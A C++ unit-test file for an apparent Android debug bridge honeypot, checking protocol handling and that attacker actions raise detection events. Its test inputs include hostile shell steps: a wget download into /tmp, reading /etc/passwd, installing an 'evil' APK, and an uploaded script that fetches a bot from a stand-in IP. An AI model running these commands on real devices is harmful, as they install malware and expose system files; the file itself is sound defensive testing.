// The Android debug bridge decoy: frame checks, the handshake, shell streams, the Android
// commands and the file-sync service.
#include "device/adb.h"

#include <gtest/gtest.h>

#include <vector>

#include "device/decoys.h"
#include "device/testing/refusal.h"
#include "sdk/encoding.h"
#include "sdk/sha256.h"
#include "testkit/conversation.h"

namespace decoys {
namespace {

using testing::RefusalEvidence;
using testkit::Conversation;
using namespace std::literals;

sdk::Output ADB(const sdk::Input& in) { return Process("adb", in); }

std::string Frame(uint32_t command, uint32_t arg0, uint32_t arg1, std::string_view payload = {}) {
  std::string out;
  adb::AppendFrame(out, command, arg0, arg1, payload);
  return out;
}

std::string Connect() { return Frame(adb::kCNXN, 0x01000001, 256 * 1024, std::string("host::features=shell_v2\0", 24)); }

struct Sent {
  std::string command;
  uint32_t arg0, arg1;
  std::string payload;
  bool operator==(const Sent&) const = default;
};
void PrintTo(const Sent& s, std::ostream* os) {
  *os << s.command << "(" << s.arg0 << "," << s.arg1 << ") " << ::testing::PrintToString(s.payload);
}

// The frames the decoy sent.
std::vector<Sent> Frames(std::string_view data) {
  std::vector<Sent> out;
  while (!data.empty()) {
    const adb::ReadResult r = adb::ReadFrame(data, false);
    if (r.outcome != adb::ReadResult::kFrame) {
      ADD_FAILURE() << "the decoy sent a broken frame";
      break;
    }
    const uint32_t c = r.frame.command;
    const char letters[4] = {static_cast<char>(c), static_cast<char>(c >> 8), static_cast<char>(c >> 16),
                             static_cast<char>(c >> 24)};
    out.push_back({std::string(letters, 4), r.frame.arg0, r.frame.arg1, std::string(r.frame.payload)});
    data.remove_prefix(r.size);
  }
  return out;
}

// All stream data of the frames.
std::string Written(const std::vector<Sent>& frames) {
  std::string out;
  for (const Sent& f : frames) {
    if (f.command == "WRTE") out += f.payload;
  }
  return out;
}

// A connection after the handshake.
Conversation Connected(sdk::StringMap persona = {}) {
  Conversation c(ADB, std::move(persona));
  c.Connect();
  c.Send(Connect());
  return c;
}

TEST(ADBFrames, AreCheckedBeforeTheyAreRead) {
  // The connection probe of a well-known scanner, byte for byte.
  const std::string probe("CNXN\0\0\0\x01\0\x10\0\0\x07\0\0\0\x32\x02\0\0\xbc\xb1\xa7\xb1host::\0", 31);
  EXPECT_EQ(Frame(adb::kCNXN, 0x01000000, 4096, std::string("host::\0", 7)), probe);
  const std::string followed = probe + "rest";  // the frame's payload is a view into it
  const adb::ReadResult whole = adb::ReadFrame(followed, false);
  ASSERT_EQ(whole.outcome, adb::ReadResult::kFrame);
  EXPECT_EQ(whole.size, 31u);
  EXPECT_EQ(whole.frame.payload, std::string_view("host::\0", 7));

  std::string bad_magic = probe;
  bad_magic[20] = 0;
  std::string bad_sum = probe;
  bad_sum[16] = bad_sum[17] = 0;
  std::string big = Frame(adb::kWRTE, 1, 1, std::string(4097, 'x'));
  std::string oversized = Frame(adb::kWRTE, 1, 1);
  oversized[12] = 1, oversized[13] = static_cast<char>(0x80);  // 32,769
  const struct {
    std::string bytes;
    bool negotiated;
    adb::ReadResult::Outcome outcome;
    std::string_view error;
  } rows[] = {
      {probe.substr(0, 23), false, adb::ReadResult::kIncomplete, ""},
      {probe.substr(0, 30), false, adb::ReadResult::kIncomplete, ""},
      {bad_magic, false, adb::ReadResult::kInvalid, "Invalid ADB frame"},
      {bad_sum, false, adb::ReadResult::kInvalid, "Invalid ADB checksum"},
      {oversized, false, adb::ReadResult::kInvalid, "ADB packet exceeds negotiated limit"},
      {big, false, adb::ReadResult::kFrame, ""},
      {big, true, adb::ReadResult::kInvalid, "ADB frame exceeds negotiated payload"},
  };
  for (const auto& row : rows) {
    const adb::ReadResult r = adb::ReadFrame(row.bytes, row.negotiated);
    EXPECT_EQ(r.outcome, row.outcome) << row.error;
    EXPECT_EQ(r.error, row.error);
  }
}

TEST(ADB, TheHandshakeComesFirstAndOnce) {
  Conversation c(ADB, {{"model", "Bravia 4K"}, {"device", "bad;name"}});
  EXPECT_TRUE(c.Connect().data.empty());
  // Split anywhere, the frame is answered once it is whole.
  const std::string hello = Connect();
  EXPECT_TRUE(c.Send(hello.substr(0, 30)).data.empty());
  const sdk::Output out = c.Send(hello.substr(30));
  EXPECT_EQ(Frames(out.data), (std::vector<Sent>{{"CNXN", 0x01000000, 4096,
                                                  "device::ro.product.name=android_tv;ro.product.model=Bravia 4K;"
                                                  "ro.product.device=tvbox;\0"s}}));
  EXPECT_TRUE(out.events.empty());
  EXPECT_EQ(RefusalEvidence(c.Send(Connect())), "Unsupported or repeated ADB negotiation");

  const struct {
    std::string bytes;
    const char* refusal;
  } rows[] = {
      {Frame(adb::kOPEN, 5, 0, "shell:id"), "ADB negotiation required"},
      {Frame(adb::kCNXN, 0x00ffffff, 4096, "host::"), "Unsupported or repeated ADB negotiation"},
      {Frame(adb::kCNXN, 0x01000000, 4095, "host::"), "Unsupported or repeated ADB negotiation"},
  };
  for (const auto& row : rows) {
    Conversation fresh(ADB);
    fresh.Connect();
    EXPECT_EQ(RefusalEvidence(fresh.Send(row.bytes)), row.refusal);
  }
  Conversation zero_sum = Connected();
  std::string open = Frame(adb::kOPEN, 5, 0, "shell:id");
  open[16] = open[17] = open[18] = open[19] = 0;
  EXPECT_EQ(RefusalEvidence(zero_sum.Send(open)), "Invalid ADB checksum");
  Conversation other = Connected();
  EXPECT_EQ(RefusalEvidence(other.Send(Frame(adb::Word("AUTH"), 1, 0, "x"))), "Unsupported ADB command");
}

TEST(ADB, AShellCommandAnswersOnItsOwnStream) {
  Conversation c = Connected();
  const sdk::Output out = c.Send(Frame(adb::kOPEN, 7, 0, std::string("shell:id\0", 9)));
  EXPECT_EQ(
      Frames(out.data),
      (std::vector<Sent>{{"OKAY", 1, 7, ""}, {"WRTE", 1, 7, "uid=0(root) gid=0(root) groups=0(root)\n"}, {"CLSE", 1, 7, ""}}));
  ASSERT_EQ(out.events.size(), 2u);
  EXPECT_EQ(out.events[0].detection, "access.command");
  EXPECT_EQ(out.events[0].summary, "Requested an Android debugging service");
  EXPECT_EQ(out.events[0].evidence, "shell:id");
  EXPECT_EQ(out.events[1].summary, "Ran a command in the simulated shell");
  EXPECT_EQ(out.events[1].evidence, "id");

  EXPECT_EQ(Frames(c.Send(Frame(adb::kOPEN, 8, 0, "jdwp:1")).data), (std::vector<Sent>{{"CLSE", 0, 8, ""}}));
  EXPECT_EQ(RefusalEvidence(c.Send(Frame(adb::kWRTE, 8, 2, "x"))), "Unknown ADB stream");
}

TEST(ADB, LongOutputIsCutAndMarked) {
  sdk::Input in;
  in.kind = sdk::kCallData;
  in.commands = {{"dump", std::string(5000, 'd')}};
  Conversation c = Connected();
  in.data = sdk::Bytes(Frame(adb::kOPEN, 3, 0, "shell:dump"));
  const std::vector<Sent> frames = Frames(c.Call(in).data);
  for (const Sent& f : frames) EXPECT_LE(f.payload.size(), 4096u);
  EXPECT_EQ(Written(frames), std::string(4096, 'd') + "\n[response truncated]\n");
}

TEST(ADB, TheInteractiveShellRunsAndroidCommands) {
  Conversation c = Connected({{"model", "Shield"}, {"manufacturer", "Acme"}});
  EXPECT_EQ(Written(Frames(c.Send(Frame(adb::kOPEN, 4, 0, "shell:")).data)), "android:/ # ");
  const struct {
    std::string typed;
    std::string output;
    std::string detection;
  } rows[] = {
      {"getprop ro.product.model\r\n", "Shield\n", "access.command"},
      {"getprop ro.product.manufacturer\n", "Acme\n", "access.command"},
      {"getprop no.such.key\n", "\n", "access.command"},
      {"getprop a b\n", "Unsupported arguments\n", "access.command"},
      {"am start -n com.evil/.Main\n", "Starting: Intent\n", "risk.execution"},
      {"am force-stop x\n", "Unsupported arguments\n", "access.command"},
      {"pm 'install' '/data/local/tmp/evil.APK'\n", "Success\n", "risk.execution"},
      {"pm list packages\n", "package:com.android.settings\npackage:com.android.tv.launcher\npackage:evil\n", "access.command"},
      {"pm path com.x\n", "package:/system/app/com.x/base.apk\n", "access.command"},
      {"pm install notes.txt\n", "Unsupported arguments\n", "access.command"},
      {"pm uninstall evil\n", "Success\n", "risk.disruption"},
      {"pm list packages\n", "package:com.android.settings\npackage:com.android.tv.launcher\n", "access.command"},
      {"settings put secure install_non_market_apps 1\n", "", "access.command"},
      {"settings get secure install_non_market_apps\n", "1\n", "access.command"},
      {"settings get global unset\n", "\n", "access.command"},
      {"settings get global\n", "Bad arguments\n", "access.command"},
      {"settings list global\n", "Unsupported arguments\n", "access.command"},
      {"uname -a\n", "Linux tvbox 4.9.269 aarch64\n", "access.command"},
      {"ps\n",
       "USER PID PPID VSZ RSS WCHAN ADDR S NAME\nroot 1 0 0 0 0 0 S init\nroot 200 1 0 0 0 0 S adbd\n"
       "system 300 1 0 0 0 0 S system_server\n",
       "access.command"},
      {"reboot\n", "", "risk.disruption"},
      {"cd /tmp && wget http://x/y\n", "", "risk.download"},
      {"cat /etc/passwd\n", "root:x:0:0:root:/root:/bin/sh\n", "access.command"},
  };
  for (const auto& row : rows) {
    const sdk::Output out = c.Send(Frame(adb::kWRTE, 4, 1, row.typed));
    const std::vector<Sent> frames = Frames(out.data);
    ASSERT_FALSE(frames.empty());
    EXPECT_EQ(frames[0], (Sent{"OKAY", 1, 4, ""}));
    EXPECT_EQ(Written(frames), row.output + "android:/ # ") << row.typed;
    ASSERT_EQ(out.events.size(), 1u) << row.typed;
    EXPECT_EQ(out.events[0].detection, row.detection) << row.typed;
  }
  // "cd" moved the shell; a partial line waits for its end.
  EXPECT_TRUE(Written(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "pw")).data)).empty());
  EXPECT_EQ(Written(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "d\n")).data)), "/tmp\nandroid:/ # ");
  EXPECT_EQ(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "exit\n")).data), (std::vector<Sent>{{"OKAY", 1, 4, ""}, {"CLSE", 1, 4, ""}}));
  EXPECT_EQ(
      RefusalEvidence(Connected().Send(Frame(adb::kOPEN, 4, 0, "shell:") + Frame(adb::kWRTE, 4, 1, std::string(4096, 'a')))),
      "ADB command exceeds limit");
}

std::string Request(std::string_view id, std::string_view payload) {
  std::string out(id);
  adb::AppendLE32(out, static_cast<uint32_t>(payload.size()));
  return out + std::string(payload);
}
std::string Request(std::string_view id, uint32_t value) {
  std::string out(id);
  adb::AppendLE32(out, value);
  return out;
}

// A connection with the sync service open on stream 9.
Conversation Syncing(sdk::StringMap persona = {}) {
  Conversation c = Connected(std::move(persona));
  c.Send(Frame(adb::kOPEN, 9, 0, "sync:"));
  return c;
}

// Sync bytes written to stream 9, in frames of the negotiated size.
sdk::Output Sync(Conversation& c, std::string_view bytes, sdk::Input in = {}) {
  std::string frames;
  for (size_t at = 0; at < bytes.size(); at += 4096) frames += Frame(adb::kWRTE, 9, 1, bytes.substr(at, 4096));
  in.kind = sdk::kCallData;
  in.data = sdk::Bytes(frames);
  return c.Call(in);
}

std::string Fail(std::string_view message) { return Request("FAIL", message); }

TEST(ADBSync, UploadsAreHashedAcrossCallsAndNeverStored) {
  Conversation c = Syncing();
  const std::string content = "#!/bin/sh\nwget http://203.0.113.7/bot\n";
  // The upload arrives over three calls; the running hash travels in the session state.
  EXPECT_TRUE(Written(Frames(Sync(c, Request("SEND", "/data/local/tmp/x.sh,493") + Request("DATA", content).substr(0, 20)).data))
                  .empty());
  EXPECT_TRUE(Written(Frames(Sync(c, Request("DATA", content).substr(20)).data)).empty());
  sdk::Output out = Sync(c, Request("DONE", 1700000000));
  EXPECT_EQ(Written(Frames(out.data)), Request("OKAY", 0u));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0].detection, "risk.execution");
  EXPECT_EQ(out.events[0].kind, "file-transfer");
  EXPECT_EQ(out.events[0].summary, "Uploaded application or executable content to the Android decoy");
  EXPECT_EQ(out.events[0].evidence,
            "path=\"/data/local/tmp/x.sh\" bytes=" + std::to_string(content.size()) + " sha256=" + sdk::SHA256Hex(content));
  EXPECT_EQ(c.State().find("wget"), std::string::npos);

  // A call between the start of an upload and its data leaves the running hash alone.
  Sync(c, Request("SEND", "/sdcard/later.txt,33188"));
  Sync(c, Request("STAT", "/sdcard/later.txt"));
  out = Sync(c, Request("DATA", "late") + Request("DONE", 0u));
  EXPECT_EQ(out.events.at(0).evidence, "path=\"/sdcard/later.txt\" bytes=4 sha256=" + sdk::SHA256Hex("late"));

  out = Sync(c, Request("SEND", "/sdcard/notes.txt,33188") + Request("DATA", "ab") + Request("DATA", "c") + Request("DONE", 0u));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0].detection, "access.interaction");
  EXPECT_EQ(out.events[0].summary, "Uploaded file content to the Android decoy");
  EXPECT_EQ(out.events[0].evidence, "path=\"/sdcard/notes.txt\" bytes=3 sha256=" + sdk::SHA256Hex("abc"));

  out = Sync(c, Request("SEND", "/sdcard/app.apk,33188") + Request("DATA", "PK") + Request("DONE", 0u));
  EXPECT_EQ(out.events.at(0).detection, "risk.execution");
}

TEST(ADBSync, FailuresAreAnsweredInTheProtocol) {
  const std::string limit(32769, 'z');
  const struct {
    std::string requests;
    std::string answer;
  } rows[] = {
      {Request("SEND", "/big,33188") + Request("DATA", limit) + Request("DONE", 0u),
       Fail("file transfer limit reached") + Fail("no transfer in progress")},
      {Request("SEND", "/max,33188") + Request("DATA", std::string(32768, 'm')) + Request("DONE", 0u), Request("OKAY", 0u)},
      {Request("DATA", "x") + Request("STAT", "/nothing"),
       Fail("no transfer in progress") + Request("STAT", 0u) + Request("", 0u) + Request("", 0u)},
      {Request("SEND", "/a,1") + Request("SEND", "/b,1"), Fail("invalid transfer state")},
      {Request("SEND", "relative,420"), Fail("invalid file path")},
      {Request("SEND", "/x,rw"), Fail("invalid file mode")},
      {Request("SEND", "/x,99999999999"), Fail("invalid file mode")},
      {Request("SEND", "/" + std::string(1024, 'p') + ",1") + Request("STAT", "/nothing"),
       Fail("sync frame too large") + Request("STAT", 0u) + Request("", 0u) + Request("", 0u)},
      {Request("RECV", "/missing"), Fail("file not found")},
      {Request("LIST", "/sdcard"), Fail("unsupported sync operation")},
      {Request("XXXX", 0u), Fail("unsupported sync operation")},
  };
  for (const auto& row : rows) {
    Conversation c = Syncing();
    const sdk::Output out = Sync(c, row.requests);
    EXPECT_FALSE(out.close);
    EXPECT_EQ(Written(Frames(out.data)), row.answer) << row.requests.substr(0, 30);
  }
}

TEST(ADBSync, TheProfilesFilesCanBeReadAndStatted) {
  sdk::Input profile;
  profile.files = {{"sdcard/wifi.conf", "ssid=home\n"}};
  Conversation c = Syncing();
  sdk::Output out = Sync(c, Request("STAT", "/sdcard/wifi.conf") + Request("RECV", "/sdcard//wifi.conf"), profile);
  std::string stat = Request("STAT", 33188u) + Request("", 10u) + Request("", 1700000000u);
  EXPECT_EQ(Written(Frames(out.data)), stat + Request("DATA", "ssid=home\n") + Request("DONE", 0u));
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0].detection, "access.interaction");
  EXPECT_EQ(out.events[0].summary, "Read a simulated Android file");
  EXPECT_EQ(out.events[0].evidence, "path=\"/sdcard//wifi.conf\"");

  out = Sync(c, Request("QUIT", 0u));
  EXPECT_EQ(Frames(out.data), (std::vector<Sent>{{"OKAY", 1, 9, ""}, {"CLSE", 1, 9, ""}}));
}

}  // namespace
}  // namespace decoys
